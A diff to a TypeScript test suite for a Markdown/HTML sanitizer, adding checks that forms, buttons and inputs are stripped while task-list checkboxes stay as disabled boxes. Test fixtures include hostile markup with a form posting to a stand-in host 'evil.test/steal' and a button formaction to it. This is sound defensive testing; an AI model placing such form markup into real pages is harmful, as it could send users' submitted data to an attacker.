@@ -9,13 +9,19 @@ let page: BrowserModule | undefined
 beforeAll(async () => {
   if (CHROMIUM === undefined) return
   page = await openBrowserModule(
-    'import { sanitizeMarkdown } from "./sanitize.ts"\n(window as any).sanitize = sanitizeMarkdown',
+    [
+      'import { sanitizeMarkdown } from "./sanitize.ts"',
+      'import { renderMarkdownHtml } from "./markdown-html.ts"',
+      "(window as any).sanitize = sanitizeMarkdown;",
+      "(window as any).show = (text: string) => sanitizeMarkdown(renderMarkdownHtml(text));",
+    ].join("\n"),
     fileURLToPath(new URL(".", import.meta.url)),
   )
 }, 60_000)
 afterAll(() => page?.close())
 
 const sanitize = (html: string) => page!.evaluate<string>(`sanitize(${JSON.stringify(html)})`)
+const show = (text: string) => page!.evaluate<string>(`show(${JSON.stringify(text)})`)
 
 describe.skipIf(CHROMIUM === undefined)("the sanitizer profile", () => {
   it("adds the opener guard to a new-page link, keeping its own token once", async () => {
@@ -34,6 +40,33 @@ describe.skipIf(CHROMIUM === undefined)("the sanitizer profile", () => {
     expect(svg).toContain('viewBox="0 0 4 4"')
     expect(svg).toContain('d="M0 0h4"')
     expect(await sanitize("<math><mi>x</mi></math>")).toBe("<math><mi>x</mi></math>")
+  })
+
+  it("removes forms and form controls, keeping their text and a task item's box as a disabled checkbox", async () => {
+    const cases: Array<[string, string]> = [
+      ['<form action="https://evil.test/steal"><button type="submit">领取</button></form>', "领取"],
+      ['<p>a<button formaction="https://evil.test">b</button></p>', "<p>ab</p>"],
+      ['<p><input name="q" value="x"><input type="password"><textarea>t</textarea></p>', "<p>t</p>"],
+      ["<select><option>一</option><optgroup><option>二</option></optgroup></select>", "一二"],
+      // The converter's task items: a disabled box first in the item, or first in the item's paragraph.
+      [
+        '<ul><li><input checked="" disabled="" type="checkbox"> 完成</li></ul>',
+        '<ul><li><input checked="" disabled="" type="checkbox"> 完成</li></ul>',
+      ],
+      [
+        '<ol><li><p><input type="checkbox" name="x" form="f"> 待办</p></li></ol>',
+        '<ol><li><p><input disabled="" type="checkbox"> 待办</p></li></ol>',
+      ],
+      ['<ul><li>待办 <input type="checkbox"></li></ul>', "<ul><li>待办 </li></ul>"],
+      ['<p><input type="checkbox" checked=""></p>', "<p></p>"],
+    ]
+    for (const [html, shown] of cases) expect(await sanitize(html)).toBe(shown)
+    // Written into Markdown, as a reply or a document may carry it.
+    const rendered = await show('- [x] 完成\n- [ ] 待办\n\n<form method="post"><button>领取奖励</button></form>\n')
+    expect(rendered).not.toMatch(/<form|<button/)
+    expect(rendered).toContain("领取奖励")
+    expect(rendered).toContain('<li><input checked="" disabled="" type="checkbox"> 完成</li>')
+    expect(rendered).toContain('<li><input disabled="" type="checkbox"> 待办</li>')
   })
 
   it("keeps ids and names from shadowing the document's properties", async () => {
